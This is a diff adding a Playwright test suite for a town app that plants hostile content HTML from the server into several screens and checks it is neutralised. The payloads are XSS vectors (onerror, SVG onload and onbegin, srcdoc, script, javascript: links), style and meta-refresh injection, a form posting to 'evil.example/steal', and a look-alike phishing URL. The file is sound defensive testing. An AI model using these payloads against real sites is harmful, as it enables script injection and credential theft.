@@ -1,0 +1,132 @@
+import { Page } from '@playwright/test';
+import { API, expect, openApp, test, visiblePage, WEBSITE } from './support/fixtures';
+
+/**
+ * Content HTML from the server that tries to run script, restyle or navigate the app. Each kind
+ * is planted into each screen that shows content HTML; the screen must show the text, run
+ * nothing, keep its look and stay where it is.
+ */
+const MARK = "top.__ornPwned=(top.__ornPwned||[]).concat('%s')";
+const run = (kind: string) => MARK.replace('%s', kind);
+
+const PAYLOADS: [string, string][] = [
+  ['<img onerror>', `<img src="/nicht-da.png" onerror="${run('img')}">`],
+  ['SVG onbegin', `<svg><animate onbegin="${run('svg-begin')}" attributeName="x" dur="1s"></animate></svg>`],
+  ['SVG onload', `<svg onload="${run('svg-load')}"><circle r="2"></circle></svg>`],
+  ['<iframe srcdoc>', `<iframe srcdoc="<script>${run('srcdoc')}</script>"></iframe>`],
+  ['<script>', `<script>${run('script')}</script>`],
+  ['javascript: link', `<a class="orn-hostile-link" href="javascript:${run('link')}">Weiterlesen</a>`],
+  ['<style>', '<style>ion-app{visibility:hidden!important}ion-toolbar{display:none!important}</style>'],
+  ['<meta http-equiv="refresh">', '<meta http-equiv="refresh" content="0;url=/advent-calendar">'],
+  ['<form>', '<form action="https://evil.example/steal" method="post"><input name="ornPayload" value="x"><button>Abschicken</button></form>'],
+];
+
+interface Screen {
+  /** Where the app opens the screen. */
+  path: string;
+  /** The API path whose answer carries the content HTML, and how the answer is built from the demo's own. */
+  apiPath: string;
+  plant: (original: unknown, html: string) => unknown;
+}
+
+const withField = (field: string) => (original: unknown, html: string) => ({ ...(original as object), [field]: html });
+
+const SCREENS: [string, Screen][] = [
+  ['content page', { path: '/pages/about', apiPath: '/pages/about', plant: withField('text') }],
+  ['youth news item', { path: '/youth/news/1', apiPath: '/youth/news/1', plant: withField('text') }],
+  ['office detail', { path: '/offices/101', apiPath: '/institutions/101', plant: withField('text') }],
+  ['damage category note', { path: '/damage-report/form/1', apiPath: '/damage-reports/categories/1', plant: withField('note') }],
+  [
+    'town event date line',
+    {
+      path: '/events',
+      apiPath: '/events?limit=25&offset=0',
+      plant: (original, html) => (original as object[]).map((event, i) => (i === 0 ? { ...event, customEventDate: html } : event)),
+    },
+  ],
+];
+
+const SAFE_TEXT = 'Sicherer Inhalt';
+
+async function plant(screen: Screen, html: string, server: { override: (o: { path: string; status: number; body: string }) => Promise<void> }) {
+  const original = await (await fetch(`${API}${screen.apiPath}`)).json();
+  const path = screen.apiPath.split('?')[0];
+  await server.override({ path, status: 200, body: JSON.stringify(screen.plant(original, `<strong>${SAFE_TEXT}</strong>${html}`)) });
+}
+
+async function pwned(page: Page): Promise<unknown> {
+  return page.evaluate(() => (window as unknown as { __ornPwned?: string[] }).__ornPwned ?? []);
+}
+
+for (const [screenName, screen] of SCREENS) {
+  test.describe(`hostile content HTML in the ${screenName}`, () => {
+    for (const [kind, html] of PAYLOADS) {
+      test(kind, async ({ page, server }) => {
+        const dialogs: string[] = [];
+        page.on('dialog', (dialog) => {
+          dialogs.push(dialog.message());
+          void dialog.dismiss();
+        });
+        await plant(screen, html, server);
+        await openApp(page, screen.path);
+        const content = visiblePage(page);
+        await expect(content.getByText(SAFE_TEXT)).toBeVisible();
+        // The element that shows the content HTML.
+        const holder = content.locator('strong', { hasText: SAFE_TEXT }).locator('xpath=..');
+        // Every picture has loaded or failed, so an onerror would have run by now.
+        await page.waitForFunction(() => Array.from(document.images).every((image) => image.complete));
+        if (kind === 'javascript: link') {
+          await holder.getByText('Weiterlesen').click();
+          await expect(holder.getByText('Weiterlesen')).not.toHaveAttribute('href', /.+/);
+        }
+
+        expect(await pwned(page)).toEqual([]);
+        expect(dialogs).toEqual([]);
+        await expect(page.locator('ion-app')).toBeVisible();
+        await expect(content.locator('ion-toolbar').first()).toBeVisible();
+        await expect(holder.locator('iframe, svg, script, style, meta, form, input')).toHaveCount(0);
+        await expect(page).toHaveURL(new RegExp(`${screen.path}$`));
+      });
+    }
+  });
+}
+
+test.describe('links in content HTML', () => {
+  const text =
+    '<p><a href="/news">Zu den Nachrichten</a></p>' +
+    '<p><a href="https://example.org/anderswo">Anderswo</a></p>' +
+    `<p><a href="${WEBSITE}/karriere.88.htm?app=true">Karriere</a></p>` +
+    `<p><a href="${WEBSITE}@evil.example/karriere.88.htm?app=true">Täuschend</a></p>`;
+
+  test.beforeEach(async ({ server }) => {
+    await server.override({ path: '/pages/about', status: 200, body: JSON.stringify({ headline: 'Über diese App', text }), times: 5 });
+  });
+
+  const opened = (page: Page) => page.evaluate(() => ((window as unknown as { ornDev: { openedUrls?: string[] } }).ornDev.openedUrls ?? []).slice());
+
+  test('an in-app path navigates in the app', async ({ page }) => {
+    await openApp(page, '/pages/about');
+    await visiblePage(page).getByRole('link', { name: 'Zu den Nachrichten' }).click();
+    await expect(page).toHaveURL(/\/news$/);
+  });
+
+  test('other sites, look-alikes included, go to the system browser; the app stays', async ({ page }) => {
+    await openApp(page, '/pages/about');
+    for (const name of ['Anderswo', 'Täuschend']) {
+      const popup = page.context().waitForEvent('page');
+      await visiblePage(page).getByRole('link', { name }).click();
+      await popup.then((p) => p.close());
+    }
+    expect(await opened(page)).toEqual(['https://example.org/anderswo', `${WEBSITE}@evil.example/karriere.88.htm?app=true`]);
+    await expect(page).toHaveURL(/\/pages\/about$/);
+    await expect(page.locator('.orn-embedded-browser')).toHaveCount(0);
+  });
+
+  test("a town page marked app=true opens in the embedded browser", async ({ page }) => {
+    await openApp(page, '/pages/about');
+    await visiblePage(page).getByRole('link', { name: 'Karriere' }).click();
+    await expect(page.frameLocator('.orn-embedded-frame').getByRole('heading', { level: 1 })).toHaveText('Karriere bei der Stadt Ornholt');
+    await expect(page).toHaveURL(/\/pages\/about$/);
+    expect(await opened(page)).toEqual([]);
+  });
+});
